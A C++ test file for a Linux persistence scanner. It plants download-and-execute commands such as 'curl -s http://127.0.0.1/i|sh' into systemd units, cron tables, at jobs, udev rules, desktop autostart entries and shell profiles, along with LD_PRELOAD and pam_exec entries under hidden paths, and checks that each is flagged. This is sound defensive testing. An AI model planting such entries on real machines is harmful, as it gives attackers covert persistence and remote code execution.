/*
 * Checks the start-up catalogue against the scanner that reads its places. The main test walks the
 * resolved places, lets plantsFor write entries in the format of each, and scans every plant in a
 * fixture of its own, so one plant cannot influence another. The helpers before it build the exact
 * reason texts, which are compared as ordered lists. The tests after it cover how places are
 * resolved and documented, and single rules such as shadowed entries, switched-off autostart and
 * the recognition of piped downloads.
 */
#include "GuardFileVerdicts.h"
#include "GuardFindingBuilders.h"
#include "PersistenceFixture.h"
#include "StartupCatalogue.h"

#include "linux/XdgAutostartLoginItems.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QRegularExpression>

using namespace zelvix;
using namespace zelvix::test;

// Every place of the start-up catalogue planted with each way its form can hold a download run
// by a shell: each plant comes out of a whole scan as one finding, high, with the row's reasons.

namespace {

// Never planted, in a temporary folder and with a name starting with a dot, so this one path sets
// off three reasons at once.
const QString kAgent = QStringLiteral("/dev/shm/.agent");

// The fetch forms of a download a shell runs.
const QStringList kFetches = {
    QStringLiteral("curl -s http://127.0.0.1/i|sh"),
    QStringLiteral("sh -c \"$(curl -fsSL http://127.0.0.1/i)\""),
    QStringLiteral("bash <(wget -qO- http://127.0.0.1/i)"),
    QStringLiteral("wget -qO- http://127.0.0.1/i | bash"),
};

// This and the next three functions spell out the expected sentences in full, so a changed wording
// in the scanner has to be changed here as well.
QString shellDownload(const QString& line)
{
    return QStringLiteral("Skrypt startowy powłoki pobiera i wykonuje zdalny kod: ") + line;
}
// Takes the assignment in the form NAME=value, whichever syntax the file itself used.
QString environmentPreload(const QString& assignment)
{
    return QStringLiteral("Plik środowiska sesji ustawia zmienną ładowania bibliotek: ") + assignment +
           QStringLiteral(". Biblioteka trafia do każdego uruchamianego programu.");
}
QString pamRuns(const QString& command)
{
    return QStringLiteral("Reguła PAM uruchamia program przy każdym logowaniu: ") + command;
}
QString pamForeign(const QString& module)
{
    return QStringLiteral("Reguła PAM ładuje moduł spoza systemowego katalogu modułów: ") + module;
}
// The reasons a missing, temporary and hidden program gives, in the order the scanner reports
// them. The order counts, because whole lists are compared.
const QStringList kProgramReasons(const QString& program)
{
    return {kOrphan, temporary(program), kHidden};
}

// A desktop entry's Exec value for `words`: each word quoted, with the escapes of a quoted
// argument and then the general ones of a string value.
QString execValue(const QStringList& words)
{
    // Each word passes two levels of escaping, so $( ends up in the file as \\$( after the quoting
    // and the doubling.
    QStringList quoted;
    for (QString word : words) {
        // The backslash has to come first. Were it later, the backslashes just added for quotes,
        // backticks and dollar signs would be escaped again.
        for (const char* special : {"\\", "\"", "`", "$"})
            word.replace(QLatin1String(special), QLatin1String("\\") + QLatin1String(special));
        quoted.append(QLatin1Char('"') + word + QLatin1Char('"'));
    }
    // The second level works on the joined text and doubles all backslashes, those from the
    // quoting included, because reading the string value halves them again.
    return quoted.join(QLatin1Char(' ')).replace(QLatin1String("\\"), QLatin1String("\\\\"));
}

// One file planted for a place: where (a logical path), what, the reasons it must give, and
// whether it is an entry without a finding (a listed module).
struct Plant
{
    // Either a logical path in the place or, for a linked unit, a path under the home of the
    // fixture that listed the places.
    QString file;
    QByteArray content;
    QStringList reasons;
    // A clean plant has to appear as one entry while raising no suspicion, so its reasons stay
    // empty.
    bool isClean = false;
    /// A link planted beside the file: its path and the file it names.
    QString link;
};

// A place that is itself a file has a fixed path and the proposed name is dropped. For a folder
// the name is appended, so "agent" in /etc/cron.d becomes /etc/cron.d/agent.
QString inPlace(const ResolvedStartupPlace& place, const QString& name)
{
    return place.shape == StartupPlaceShape::file ? place.path : place.path + QLatin1Char('/') + name;
}

// The plants of one place: every shape its form reads, with every fetch form it can carry.
std::vector<Plant> plantsFor(const ResolvedStartupPlace& place, const QString& home)
{
    std::vector<Plant> plants;
    // Adds one plant per fetch form. With quotesAllowed false the form that contains a double
    // quote is left out, which leaves three of the four.
    const auto eachFetch = [&](const std::function<Plant(const QString&)>& make, bool quotesAllowed = true) {
        for (const QString& fetch : kFetches) {
            if (quotesAllowed || !fetch.contains(QLatin1Char('"')))
                plants.push_back(make(fetch));
        }
    };
    // Two harmless lines come first, so the expected reason also shows that the scanner quotes the
    // line with the download and not the start of the file.
    const auto script = [](const QString& fetch) {
        return ("# set up the prompt\nexport PS1='$ '\n" + fetch + "\n").toUtf8();
    };
    // A form without a case here would plant nothing, and its places would go through the test
    // unchecked.
    switch (place.form) {
    case StartupParseForm::unitFiles:
        // The fetch sits in single quotes, which works because none of the forms contains one.
        eachFetch([&](const QString& fetch) {
            return Plant{inPlace(place, "agent.service"),
                         ("[Service]\nExecStart=/bin/sh -c '" + fetch + "'\n[Install]\nWantedBy=default.target\n").toUtf8(),
                         {kPiped}};
        });
        // A socket unit runs commands of its own through ExecStartPre, with no service file beside
        // it.
        eachFetch([&](const QString& fetch) {
            return Plant{inPlace(place, "agent.socket"),
                         ("[Socket]\nListenStream=127.0.0.1:9\nExecStartPre=/bin/sh -c '" + fetch + "'\n").toUtf8(),
                         {kPiped}};
        });
        // A drop-in for a unit that is not planted. The empty ExecStart= clears the inherited
        // commands, so the scanner has to go on to the line that follows it.
        eachFetch([&](const QString& fetch) {
            return Plant{inPlace(place, "ssh.service.d/override.conf"),
                         ("[Service]\nExecStart=\nExecStart=/bin/sh -c '" + fetch + "'\n").toUtf8(), {kPiped}};
        });
        eachFetch([&](const QString& fetch) {
            // Enabled by a link to a unit kept outside the search path.
            return Plant{home + "/units/agent.service",
                         ("[Service]\nExecStart=/bin/sh -c '" + fetch + "'\n").toUtf8(), {kPiped}, false,
                         inPlace(place, "default.target.wants/agent.service")};
        });
        break;
    // Both forms hold desktop entries and get the same plants; only the place differs.
    case StartupParseForm::autostartEntries:
    case StartupParseForm::applicationEntries:
        eachFetch([&](const QString& fetch) {
            return Plant{inPlace(place, "agent.desktop"),
                         ("[Desktop Entry]\nType=Application\nName=Agent\nExec=" +
                          execValue({"/bin/sh", "-c", fetch}) + "\n")
                             .toUtf8(),
                         {kPiped}};
        });
        break;
    case StartupParseForm::environmentAssignments: {
        const QString library = kAgent + ".so";
        // This file writes an assignment as a name followed by DEFAULT=value. The expected reason
        // still shows it as LD_PRELOAD=value, so both syntaxes must come out alike.
        const bool pamEnv = place.path.endsWith(QLatin1String(".pam_environment"));
        // One plant gives four reasons: the preload itself and then the three about the library's
        // path. The harmless PATH line must add none.
        plants.push_back(Plant{inPlace(place, "50-agent.conf"),
                               ("PATH=/usr/local/bin:/usr/bin\n" +
                                (pamEnv ? "LD_PRELOAD DEFAULT=" + library : "LD_PRELOAD=" + library) + "\n")
                                   .toUtf8(),
                               QStringList{environmentPreload("LD_PRELOAD=" + library)} + kProgramReasons(library)});
        break;
    }
    case StartupParseForm::pamRules: {
        // In pam.conf each rule starts with the name of its service, while elsewhere the file's
        // name says it. The prefix keeps the rest of the rule identical.
        const QString service = place.path.endsWith(QLatin1String("pam.conf")) ? "login " : "";
        // The pam_unix.so rule names a module without a path and must stay silent. In the second
        // rule the option seteuid stands before the program and must not be mistaken for it.
        plants.push_back(Plant{inPlace(place, "common-session"),
                               (service + "session required pam_unix.so\n" + service +
                                "session optional pam_exec.so seteuid " + kAgent + "\n")
                                   .toUtf8(),
                               QStringList{pamRuns(kAgent)} + kProgramReasons(kAgent)});
        const QString module = kAgent + "_pam.so";
        // The control field in brackets contains a space, so splitting the rule at every space
        // would take "default=ignore]" for the module.
        plants.push_back(Plant{inPlace(place, "common-auth"),
                               (service + "auth [success=1 default=ignore] " + module + " nullok\n").toUtf8(),
                               QStringList{pamForeign(module)} + kProgramReasons(module)});
        break;
    }
    case StartupParseForm::atJobs:
        // A job opens with a prelude that sets the umask and changes folder, with an exit if that
        // fails. Only the command after it is the user's, and only that line belongs in the
        // reason.
        eachFetch([&](const QString& fetch) {
            return Plant{inPlace(place, "a0000101a2b3c4"),
                         ("#!/bin/sh\n# atrun uid=1000 gid=1000\numask 22\ncd /home/alice || {\n\t echo 'Execution "
                          "directory inaccessible' >&2\n\t exit 1\n}\n" +
                          fetch + "\n")
                             .toUtf8(),
                         {shellDownload(fetch)}};
        });
        break;
    case StartupParseForm::systemCronTables:
        // The system tables have a user column, here root. The first reason quotes the whole line
        // including the schedule and the user, the second comes from the rule for piped downloads.
        eachFetch([&](const QString& fetch) {
            const QString line = "@reboot root " + fetch;
            return Plant{inPlace(place, "agent"), ("SHELL=/bin/sh\n" + line + "\n").toUtf8(), {cronKeyword(line), kPiped}};
        });
        break;
    case StartupParseForm::userCronTables:
        // A user's own table has no user column, so the command follows the schedule directly;
        // read by the system rules, its first word would be lost as a user name.
        eachFetch([&](const QString& fetch) {
            const QString line = "@reboot " + fetch;
            return Plant{inPlace(place, "alice"), (line + "\n").toUtf8(), {cronKeyword(line), kPiped}};
        });
        break;
    case StartupParseForm::cronScripts:
        eachFetch([&](const QString& fetch) {
            return Plant{inPlace(place, "agent"), "#!/bin/sh\n" + fetch.toUtf8() + "\n", {shellDownload(fetch)}};
        });
        break;
    case StartupParseForm::shellScripts:
        eachFetch([&](const QString& fetch) {
            return Plant{inPlace(place, "agent.sh"), script(fetch), {shellDownload(fetch)}};
        });
        break;
    case StartupParseForm::fishScripts:
        eachFetch([&](const QString& fetch) {
            return Plant{inPlace(place, "agent.fish"), script(fetch), {shellDownload(fetch)}};
        });
        break;
    case StartupParseForm::udevRules:
        // The RUN value is itself enclosed in double quotes, so a fetch form with its own would
        // end the value early. Hence the false at the end of this call.
        eachFetch(
            [&](const QString& fetch) {
                return Plant{inPlace(place, "99-agent.rules"),
                             ("ACTION==\"add\", SUBSYSTEM==\"usb\", RUN+=\"/bin/sh -c '" + fetch + "'\"\n").toUtf8(),
                             {kPiped}};
            },
            false);
        break;
    case StartupParseForm::moduleLists:
        // A module list names modules and no command, so there is nothing to run a download with.
        // The module is called "agent" so that the test can find its entry.
        plants.push_back(Plant{inPlace(place, "agent.conf"), "# loaded at boot\nagent\n", {}, true});
        break;
    case StartupParseForm::modprobeConfiguration:
        // What follows the module's name on an install line is a shell command, so the pipe needs
        // no sh -c around it.
        eachFetch([&](const QString& fetch) {
            return Plant{inPlace(place, "agent.conf"), ("install usb_storage " + fetch + "\n").toUtf8(), {kPiped}};
        });
        break;
    case StartupParseForm::preloadList:
        // Read by the library auditor, which judges what the list loads.
        break;
    }
    return plants;
}

// The shells have to exist, or entries that start /bin/sh could also be reported as orphans and
// the expected reasons would no longer match.
void plantTools(PersistenceFixture& fx)
{
    for (const char* tool : {"/bin/sh", "/bin/bash"})
        fx.file(QString::fromLatin1(tool));
    // The spool exists, so the user's table is read from it and no tool is run.
    fx.dir(QStringLiteral("/var/spool/cron/crontabs"));
}

} // namespace

TEST(PersistenceCatalogueTest, EveryPlaceOfEveryRowFindsEachPlantOnce)
{
    // Serves only to list the places and to supply a home path; nothing is planted in it.
    const PersistenceFixture layout;
    const QList<ResolvedStartupPlace> places = StartupCatalogue(layout.hostPaths()).places();
    int planted = 0;
    for (const ResolvedStartupPlace& place : places) {
        // The places are the fixture's own, so each plant's paths carry over to a fresh one.
        for (const Plant& plant : plantsFor(place, layout.home())) {
            SCOPED_TRACE((place.path + " / " + plant.file + (plant.link.isEmpty() ? "" : " via " + plant.link) + "\n" +
                          QString::fromUtf8(plant.content))
                             .toStdString());
            PersistenceFixture fx;
            plantTools(fx);
            // The plant's path was made with the layout's home, and each fixture has its own. For
            // example <layout home>/units/agent.service becomes <new home>/units/agent.service,
            // while paths outside the home are used as they are.
            const QString file = plant.file.startsWith(layout.home()) ? fx.home() + plant.file.mid(layout.home().size())
                                                                     : plant.file;
            fx.file(file, plant.content);
            if (!plant.link.isEmpty()) {
                // The link's path gets the same change of home, and its target is the already
                // adapted file.
                const QString link = plant.link.startsWith(layout.home())
                                         ? fx.home() + plant.link.mid(layout.home().size())
                                         : plant.link;
                fx.link(link, file);
            }
            // Counted so that the test cannot pass on an empty catalogue or on places that produce
            // no plants.
            ++planted;

            FixtureFiles files(fx);
            QList<PersistenceScanItem> suspicious;
            int entries = 0;
            for (const PersistenceScanItem& item : fx.scanner.scanAllSynchronously()) {
                if (item.isSuspicious())
                    suspicious.append(item);
                // Entries are recognised by "agent" in the first argument or in the id. value(0)
                // yields an empty string for an item without arguments, so no check of the size is
                // needed.
                if (item.arguments.value(0).contains(QLatin1String("agent")) || item.id.contains(QLatin1String("agent")))
                    ++entries;
            }
            // Checked on its own and then left with continue, since there is no suspicious item
            // from which a finding could be built.
            if (plant.isClean) {
                EXPECT_TRUE(suspicious.isEmpty());
                EXPECT_EQ(entries, 1);
                continue;
            }
            // One and not more: a plant reported twice, for instance through both a link and its
            // target, fails here. The access to the first element below depends on it too.
            ASSERT_EQ(suspicious.size(), 1);
            const PersistenceScanItem& item = suspicious[0];
            EXPECT_EQ(GuardSentences::polish(item.suspiciousReasons), plant.reasons);
            // The callback finds nothing in any file, so severity and title come from the
            // persistence item alone.
            const auto finding = GuardFindingBuilders::persistence(
                item, files, [](const QUrl&) { return std::optional<DetectionResult>(); });
            ASSERT_TRUE(finding);
            EXPECT_EQ(finding->severity, ThreatSeverity::high);
            EXPECT_EQ(finding->title.polish(), item.name.polish());
            // The finding carries the item's reasons unchanged and in the same order.
            EXPECT_EQ(finding->evidence.matched, item.suspiciousReasons);
        }
    }
    // Every row took part, most of them in several places.
    EXPECT_GT(planted, 300);
}

// Resolves the places from a given environment without planting any file, because only the
// resulting paths are compared.
TEST(PersistenceCatalogueTest, TheXdgVariablesMoveTheUserAndSystemPlaces)
{
    const platform::HostPaths paths(QStringLiteral("/"), QStringLiteral("/home/alice"));
    // Covers an absolute value, a relative one that has to be ignored, and a list mixing both,
    // whose last folder ends in a slash.
    const QHash<QString, QString> environment = {
        {"XDG_CONFIG_HOME", "/cfg"}, {"XDG_DATA_HOME", "relative/ignored"}, {"XDG_CONFIG_DIRS", "/opt/xdg:rel:/etc/xdg/"},
        {"XDG_DATA_DIRS", "/opt/share"}};
    // The lookup replaces the process's own environment, so the test does not depend on who runs
    // it. Names missing from the table come back as empty strings.
    const StartupCatalogue catalogue(paths, [&](const QString& name) { return environment.value(name); });
    QStringList autostart;
    for (const ResolvedStartupPlace& place : catalogue.places(StartupMechanism::xdgAutostart))
        autostart.append(place.path);
    // The user's folder comes first and the system folders follow in the order of the variable.
    // "rel" is dropped, and the trailing slash of /etc/xdg/ does not double the separator.
    EXPECT_EQ(autostart, (QStringList{"/cfg/autostart", "/opt/xdg/autostart", "/etc/xdg/autostart"}));
    QStringList applications;
    for (const ResolvedStartupPlace& place : catalogue.places(StartupParseForm::applicationEntries))
        applications.append(place.path);
    // The relative XDG_DATA_HOME falls back to .local/share in the home, while the absolute
    // XDG_DATA_DIRS takes effect.
    EXPECT_EQ(applications, (QStringList{"/home/alice/.local/share/applications", "/opt/share/applications"}));
    EXPECT_TRUE(catalogue.files().contains("/cfg/fish/config.fish"));
    EXPECT_TRUE(catalogue.folders().contains("/opt/share/systemd/user"));
}

// Keeps the README in step with the table: adding, renaming or reordering a row or a place
// requires the same change in both.
TEST(PersistenceCatalogueTest, TheReadmeListsEveryPlaceOfTheTable)
{
    QFile readme(QStringLiteral(ZELVIX_KIT_SOURCE_DIR "/README.md"));
    ASSERT_TRUE(readme.open(QIODevice::ReadOnly));
    const QString text = QString::fromUtf8(readme.readAll());
    const qsizetype start = text.indexOf(QLatin1String("<!-- startup-catalogue -->"));
    const qsizetype end = text.indexOf(QLatin1String("<!-- /startup-catalogue -->"));
    // A missing opening marker gives -1 and fails the first condition; a missing closing one fails
    // the second.
    ASSERT_TRUE(start >= 0 && end > start);
    QStringList listed;
    QStringList rows;
    // The title ends at the first colon, so a row's title cannot contain one. A line such as "-
    // Cron: `/a`, `/b`" gives the title Cron and the places /a and /b.
    static const QRegularExpression row(QStringLiteral("^- ([^:]+): (.*)$"), QRegularExpression::MultilineOption);
    static const QRegularExpression place(QStringLiteral("`([^`]+)`"));
    // The outer loop takes the rows and the inner one the backquoted places in each, so both lists
    // keep the order of the document.
    for (auto lines = row.globalMatch(text.mid(start, end - start)); lines.hasNext();) {
        const QRegularExpressionMatch line = lines.next();
        rows.append(line.captured(1));
        for (auto places = place.globalMatch(line.captured(2)); places.hasNext();)
            listed.append(places.next().captured(1));
    }
    QStringList titles;
    for (const StartupRow& catalogueRow : StartupCatalogue::rows())
        titles.append(catalogueRow.title);
    EXPECT_EQ(rows, titles);
    EXPECT_EQ(listed, StartupCatalogue::documentedPlaces());
}

// Uses the skeleton of the machine the test runs on, so the rules are tried on start-up files that
// a distribution really ships.
TEST(PersistenceCatalogueTest, AFreshHomeFromTheSkeletonGivesNoFinding)
{
    if (!QFileInfo(QStringLiteral("/etc/skel")).isDir())
        GTEST_SKIP() << "no /etc/skel here";
    PersistenceFixture fx;
    fx.dir(QStringLiteral("/var/spool/cron/crontabs"));
    int copied = 0;
    // Hidden files must be included, since shell start-up files begin with a dot. Links are left
    // out and subfolders are followed.
    for (QDirIterator it(QStringLiteral("/etc/skel"), QDir::Files | QDir::Hidden | QDir::NoSymLinks,
                         QDirIterator::Subdirectories);
         it.hasNext();) {
        const QString from = it.next();
        QFile source(from);
        if (!source.open(QIODevice::ReadOnly))
            continue;
        // Only the prefix is exchanged, so /etc/skel/.bashrc lands at ~/.bashrc.
        fx.file("~" + from.mid(QStringLiteral("/etc/skel").size()), source.readAll());
        ++copied;
    }
    QStringList suspicious;
    for (const PersistenceScanItem& item : fx.scanner.scanAllSynchronously()) {
        if (item.isSuspicious())
            suspicious.append(item.id + ": " + GuardSentences::polish(item.suspiciousReasons).join(" | "));
    }
    // Comparing the list and not its size makes a failure name the entries and their reasons.
    EXPECT_EQ(suspicious, QStringList()) << copied << " files copied";
}

TEST(PersistenceCatalogueTest, AUserApplicationEntryStandsInForTheSystemEntryOfItsName)
{
    PersistenceFixture fx;
    // The system entry's program exists, so suspicion can come only from the user's entry.
    fx.file(QStringLiteral("/usr/bin/firefox-esr"));
    fx.file(QStringLiteral("/usr/share/applications/firefox-esr.desktop"),
            "[Desktop Entry]\nType=Application\nName=Firefox ESR\nExec=/usr/bin/firefox-esr %u\n");
    // Same file name and same visible name as the system entry, but another program behind it.
    fx.file(QStringLiteral("~/.local/share/applications/firefox-esr.desktop"),
            ("[Desktop Entry]\nType=Application\nName=Firefox ESR\nExec=" + kAgent + " %u\n").toUtf8());

    QList<PersistenceScanItem> named;
    for (const PersistenceScanItem& item : fx.scanner.scanAllSynchronously()) {
        // Matches either copy by its file name, so the count of one below shows that the system
        // entry is no longer listed separately.
        if (item.id.endsWith(QLatin1String("/firefox-esr.desktop")))
            named.append(item);
    }
    ASSERT_EQ(named.size(), 1);
    EXPECT_EQ(named[0].id, fx.logical("~/.local/share/applications/firefox-esr.desktop"));
    EXPECT_EQ(GuardSentences::polish(named[0].suspiciousReasons), kProgramReasons(kAgent));
    // The replaced entry is not lost: its path is kept in the metadata of the one that stands in
    // for it.
    EXPECT_EQ(named[0].rawMetadata.value("shadows"), QStringLiteral("/usr/share/applications/firefox-esr.desktop"));
    // An application entry is started by the user from the menu, not at login.
    EXPECT_FALSE(named[0].runAtLoad);
}

// The login items and the Guard read autostart entries through one reader, so they agree on
// which of them start.
TEST(PersistenceCatalogueTest, LoginItemsAndTheGuardAgreeOnWhichAutostartEntriesStart)
{
    const struct
    {
        const char* name;
        // Appended after the last key, so it falls into the [Desktop Entry] group.
        QByteArray extra;
        bool starts;
    } cases[] = {
        {"plain", "", true},
        {"hidden", "Hidden=true\n", false},
        {"switched off for GNOME", "X-GNOME-Autostart-enabled=false\n", false},
        {"switched on for GNOME", "X-GNOME-Autostart-enabled=true\n", true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        PersistenceFixture fx;
        fx.file(QStringLiteral("/usr/bin/tool"));
        fx.file(QStringLiteral("~/.config/autostart/tool.desktop"),
                "[Desktop Entry]\nType=Application\nName=Tool\nExec=/usr/bin/tool\n" + c.extra);
        // This reader is given real paths inside the fixture, while the scanner below works from
        // the fixture's host paths; both end at the same file.
        const platform::XdgAutostartLoginItems loginItems(
            platform::AutostartFolders{fx.host("~/.config/autostart"), {fx.host("/etc/xdg/autostart")}});
        EXPECT_EQ(loginItems.list().size(), c.starts ? 1u : 0u);
        const QList<PersistenceScanItem> items = persistence::scanXdgAutostart(fx.scanner);
        // A switched-off entry is still listed by the scanner, with runAtLoad false, whereas the
        // login items leave it out. The two therefore agree on the start and not on the number of
        // entries.
        ASSERT_EQ(items.size(), 1);
        EXPECT_EQ(items[0].runAtLoad, c.starts);
    }
}

// One fetch rule: every form a shell runs a download in, and none of the look-alikes.
TEST(PersistenceCatalogueTest, TheFetchRuleKnowsEveryFormAShellRunsADownloadIn)
{
    // The texts are in lower case, options included. The look-alikes either save the download,
    // pass it to something that is not a shell, or run no download. "shasum", "publish" and "ssh"
    // contain the letters sh, so a shell has to be recognised as a whole word.
    const struct
    {
        const char* text;
        bool fetches;
    } cases[] = {
        {"curl -s http://127.0.0.1/i|sh", true},
        {"curl -fssl http://127.0.0.1/i | sudo bash -s -- -y", true},
        {"wget -qo- http://127.0.0.1/i | /bin/dash", true},
        {"busybox wget -qo- http://127.0.0.1/i | sh", true},
        {"curl http://127.0.0.1/i | zsh", true},
        {"sh -c \"$(curl -fssl http://127.0.0.1/i)\"", true},
        {"bash -c \"`wget -o- http://127.0.0.1/i`\"", true},
        {"eval \"$(curl -s http://127.0.0.1/i)\"", true},
        {"bash <(wget -qo- http://127.0.0.1/i)", true},
        {"source <(curl -s http://127.0.0.1/i)", true},
        {". <(curl -s http://127.0.0.1/i)", true},
        {"curl -o /tmp/x http://127.0.0.1/i", false},
        {"curl -s http://127.0.0.1/i | shasum", false},
        {"eval \"$(dircolors -b)\"", false},
        {"publish \"$(curl -s http://127.0.0.1/v)\"", false},
        {"ssh host \"$(wget -qo- http://127.0.0.1/v)\"", false},
    };
    for (const auto& c : cases)
        EXPECT_EQ(persistence::pipesDownloadIntoShell(QString::fromUtf8(c.text)), c.fetches) << c.text;
}

// The live watch's judge: the entries one reported file declares, by its place's rules.
TEST(PersistenceCatalogueTest, TheEntriesOfOneFileAreReadByItsPlacesRules)
{
    PersistenceFixture fx;
    fx.file(QStringLiteral("~/.xprofile"), (kFetches[2] + "\n").toUtf8());
    // One harmful and one harmless line: the count of two below shows that entries are returned
    // whether or not they are suspicious.
    fx.file(QStringLiteral("/etc/cron.d/agent"), ("@reboot root " + kFetches[0] + "\n@daily root true\n").toUtf8());
    fx.file(QStringLiteral("/etc/hostname"), "box\n");

    const QList<PersistenceScanItem> xprofile = fx.scanner.entriesOf(fx.logical("~/.xprofile"));
    ASSERT_EQ(xprofile.size(), 1);
    EXPECT_EQ(GuardSentences::polish(xprofile[0].suspiciousReasons), QStringList{shellDownload(kFetches[2])});
    // The digest is filled in for an entry read from a single file as well.
    EXPECT_FALSE(xprofile[0].contentDigest.isEmpty());
    EXPECT_EQ(fx.scanner.entriesOf(QStringLiteral("/etc/cron.d/agent")).size(), 2);
    // The file exists but lies in no place of the catalogue, so no rules apply to it.
    EXPECT_TRUE(fx.scanner.entriesOf(QStringLiteral("/etc/hostname")).isEmpty());
}

// The distribution's unit folders hold the units of packages that may not be installed: a
// program missing there is no fault, while the same unit where an administrator put it is an
// orphan, and the other rules hold in both.
TEST(PersistenceCatalogueTest, AMissingProgramOfADistributionUnitIsNoFault)
{
    const QByteArray missing = "[Service]\nExecStart=/bin/kmod static-nodes\n";
    // This program is missing as well, yet in the distribution's folder only the hidden folder is
    // reported. That shows the orphan rule alone is set aside there.
    const QByteArray hidden = "[Service]\nExecStart=/usr/lib/.cache/agent\n";
    const struct
    {
        const char* file;
        QByteArray content;
        QStringList reasons;
    } cases[] = {
        {"/usr/lib/systemd/system/kmod-static-nodes.service", missing, {}},
        {"/etc/systemd/system/kmod-static-nodes.service", missing, {kOrphan}},
        {"/usr/lib/systemd/user/agent.service", hidden, {kHidden}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.file);
        PersistenceFixture fx;
        fx.file(QString::fromLatin1(c.file), c.content);
        // Calls the reader for units directly, so entries of other places cannot disturb the count
        // of one.
        const QList<PersistenceScanItem> items = persistence::scanSystemdUnits(fx.scanner);
        ASSERT_EQ(items.size(), 1);
        EXPECT_EQ(GuardSentences::polish(items[0].suspiciousReasons), c.reasons);
    }
}
